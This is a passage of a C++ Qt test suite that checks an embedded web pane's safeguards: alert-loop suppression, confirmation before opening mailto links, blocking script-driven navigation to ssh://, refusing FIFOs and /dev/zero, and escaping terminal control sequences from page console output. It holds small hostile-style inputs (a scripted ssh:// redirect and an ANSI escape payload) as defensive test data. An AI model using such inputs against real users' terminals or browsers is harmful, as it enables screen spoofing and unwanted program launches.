        auto *box = qobject_cast<webpane::ScriptDialog *>(modal);
        if (!box)
            return;
        texts << box->findChild<QLabel *>("scriptDialogText")->text();
        // The first box has no such checkbox, so findChild() gives null; that is how the test sees
        // whether silence was offered.
        auto *silence = box->findChild<QCheckBox *>("scriptDialogSilence");
        offeredSilence << (silence != nullptr);
        if (silence)
            silence->setChecked(true);
        box->accept();
    });
    m_pane->navigate(doc("schleife.htm"));
    // The page sets this title only after its loop, so it proves that the other 998 calls of
    // alert() returned without a box.
    QTRY_COMPARE_WITH_TIMEOUT(m_pane->title(), QStringLiteral("fertig"), 20000);
    QCOMPARE(texts, QStringList({"Nummer 0", "Nummer 1"}));
    QCOMPARE(offeredSilence, QList<bool>({false, true}));
}

void TestPageSafety::otherProgramLinkAsksFirst_data()
{
    QTest::addColumn<bool>("yes");
    QTest::newRow("Ja opens the mail program") << true;
    QTest::newRow("Nein opens nothing") << false;
}

void TestPageSafety::otherProgramLinkAsksFirst()
{
    QFETCH(bool, yes);
    makePane(true);
    QVERIFY(loadAndWait(doc("links.htm")));
    QString question;
    ModalAnswerer answerer([&](QWidget *modal) {
        auto *box = qobject_cast<QMessageBox *>(modal);
        if (!box)
            return;
        question = box->text();
        // Clicking the button closes the box before the next tick, which keeps the count at 1.
        box->button(yes ? QMessageBox::Yes : QMessageBox::No)->click();
    });
    QTRY_VERIFY_WITH_TIMEOUT(m_pane->view()->focusProxy(), 5000);
    clickInPage({50, 50});
    QTRY_COMPARE_WITH_TIMEOUT(answerer.count, 1, 10000);
    QCOMPARE(question, QStringLiteral("Soll dieser Link mit einem anderen Programm geöffnet werden?\n"
                                      "mailto:anna@example.org"));
    // Gives a wrong opening time to show up: for "Nein" the list has to be still empty after this.
    // In both cases the page stays where it was.
    QTest::qWait(200);
    QCOMPARE(m_desktop.opened, yes ? QList<QUrl>{QUrl("mailto:anna@example.org")} : QList<QUrl>{});
    QCOMPARE(m_pane->url().toLocalFile(), doc("links.htm"));
}

void TestPageSafety::scriptCannotFollowOtherProgramLink()
{
    makePane(true);
    QVERIFY(loadAndWait(doc("links.htm")));
    // Closes whatever comes up, so an unwanted box shows in the count instead of holding up the
    // test.
    ModalAnswerer answerer([](QWidget *modal) { modal->close(); });
    // No mouse is involved here: script clicks the mail link, moves to another program's scheme
    // and clicks the web link. None of the three may ask, open or navigate, even with remote
    // content allowed.
    evaluate(m_pane->page(), "document.getElementById('mail').click(); location.href = 'ssh://server/';"
                             "document.getElementById('web').click();");
    // A fixed wait, because the test is about things that must not happen and there is no signal
    // to wait for.
    QTest::qWait(1000);
    QCOMPARE(answerer.count, 0);
    QCOMPARE(m_desktop.opened, QList<QUrl>{});
    QCOMPARE(m_pane->url().toLocalFile(), doc("links.htm"));
}

void TestPageSafety::webLinkGoesToDesktopBrowser()
{
    makePane(false);
    QVERIFY(loadAndWait(doc("links.htm")));
    ModalAnswerer answerer([](QWidget *modal) { modal->close(); });
    QTRY_VERIFY_WITH_TIMEOUT(m_pane->view()->focusProxy(), 5000);
    // The middle block is the web link. Unlike the mail link it opens without a question, which
    // the count of 0 below checks.
    clickInPage({50, 150});
    QTRY_COMPARE_WITH_TIMEOUT(m_desktop.opened, QList<QUrl>{QUrl("https://example.org/formeln")}, 10000);
    QCOMPARE(answerer.count, 0);
    QTest::qWait(200);
    QCOMPARE(m_pane->url().toLocalFile(), doc("links.htm"));
    // A single entry means that the click left no trace in the pane's own history: the address
    // went to the desktop only.
    QCOMPARE(m_pane->history()->count(), 1);
}

void TestPageSafety::nonRegularFileIsNeverLoaded_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("reason");
    QTest::newRow("FIFO") << "rohr" << "ist keine gewöhnliche Datei";
    QTest::newRow("folder") << "unter" << "ist ein Ordner";
    // Reading this device never comes to an end, so it has to be turned down by its kind and not
    // by its content.
    QTest::newRow("device") << "/dev/zero" << "ist keine gewöhnliche Datei";
}

void TestPageSafety::nonRegularFileIsNeverLoaded()
{
    QFETCH(QString, name);
    QFETCH(QString, reason);
    // The device is named by its full path; the other two names lie in doc/.
    const QString path = name.startsWith(u'/') ? name : doc(name);
    makePane(false);
    QSignalSpy loaded(m_pane, &WebPane::loadFinished);
    m_pane->navigate(windowsForm(path));
    // Checked straight after navigate() with no event loop in between, so the message has to be
    // set before that call returns. No loadFinished may follow either, hence the wait and the
    // count.
    QVERIFY(m_pane->message().contains(reason));
    QVERIFY(m_pane->message().contains(QDir::toNativeSeparators(path)));
    QTest::qWait(300);
    QCOMPARE(loaded.count(), 0);

    QVERIFY(loadAndWait(doc("links.htm"))); // the pane goes on working
    // The earlier message has to go once a proper page has loaded.
    QCOMPARE(m_pane->message(), QString());
}

void TestPageSafety::linkToFifoShowsMessage()
{
    makePane(false);
    QVERIFY(loadAndWait(doc("links.htm")));
    QTRY_VERIFY_WITH_TIMEOUT(m_pane->view()->focusProxy(), 5000);
    // The third block. The refusal is the one navigate() gives, but this time it starts from a
    // click in the page and arrives later, so the message is waited for.
    clickInPage({50, 250});
    QTRY_VERIFY_WITH_TIMEOUT(m_pane->message().contains(u"ist keine gewöhnliche Datei"), 10000);
    QVERIFY(m_pane->message().contains(doc("rohr")));
    QVERIFY(loadAndWait(doc("seite.htm")));
}

void TestPageSafety::contextMenuOffersNoOtherWindow()
{
    makePane(true);
    QVERIFY(loadAndWait(doc("links.htm")));
    // Checks the actions themselves, from which the engine's context menu is built. The copy
    // action below has to stay visible, so hiding everything would not pass.
    for (const auto action : {QWebEnginePage::OpenLinkInNewWindow, QWebEnginePage::OpenLinkInNewTab,
                              QWebEnginePage::OpenLinkInNewBackgroundTab, QWebEnginePage::DownloadLinkToDisk,
                              QWebEnginePage::ViewSource, QWebEnginePage::InspectElement})
        QVERIFY(!m_pane->page()->action(action)->isVisible());
    QVERIFY(m_pane->page()->action(QWebEnginePage::CopyLinkToClipboard)->isVisible());
}

namespace {
// These are globals because a Qt message handler is a plain function pointer and cannot carry any
// state of its own.
QStringList consoleLines;
QtMessageHandler previousHandler = nullptr;
void recordConsole(QtMsgType type, const QMessageLogContext &context, const QString &message)
{
    // Console messages come in the category "js", which is how they are told from the rest. Others
    // go on to the handler that was there before, so the test framework still sees its warnings.
    // The category can be null and is checked before it is compared.
    if (context.category && QByteArray(context.category) == "js")
        consoleLines << message;
    else if (previousHandler)
        previousHandler(type, context, message);
}
} // namespace

void TestPageSafety::consoleMessageReachesTerminalEscaped()
{
    // The doubled backslashes leave \x1b and \r for JavaScript to resolve, so the page really logs
    // an escape character and a carriage return. The expected text further down holds the same
    // sequences as visible characters.
    QVERIFY(write(doc("konsole.htm"), "<!doctype html><html><body><script>"
                                      "console.log('\\x1b[2J\\x1b[31mrot\\rweg');"
                                      "</script></body></html>"));
    consoleLines.clear();
    previousHandler = qInstallMessageHandler(recordConsole);
    makePane(false);
    // The result is kept and checked only after the old handler is back. QVERIFY returns from the
    // function when it fails, which would leave the recorder installed for the tests that follow.
    const bool ok = loadAndWait(doc("konsole.htm"));
    QTest::qWait(300);
    qInstallMessageHandler(previousHandler);
    QVERIFY(ok);
    QCOMPARE(consoleLines.size(), 1);
    // The text after the opening bracket is left unchecked; the whole line is still searched for
    // raw control characters below.
    QVERIFY2(consoleLines.first().startsWith(u"\\x1b[2J\\x1b[31mrot\\rweg ("), qPrintable(consoleLines.first()));
    QVERIFY(!consoleLines.first().contains(QChar(0x1b)));
    QVERIFY(!consoleLines.first().contains(u'\r'));
}

QTEST_MAIN(TestPageSafety)
#include "tst_pagesafety.moc"
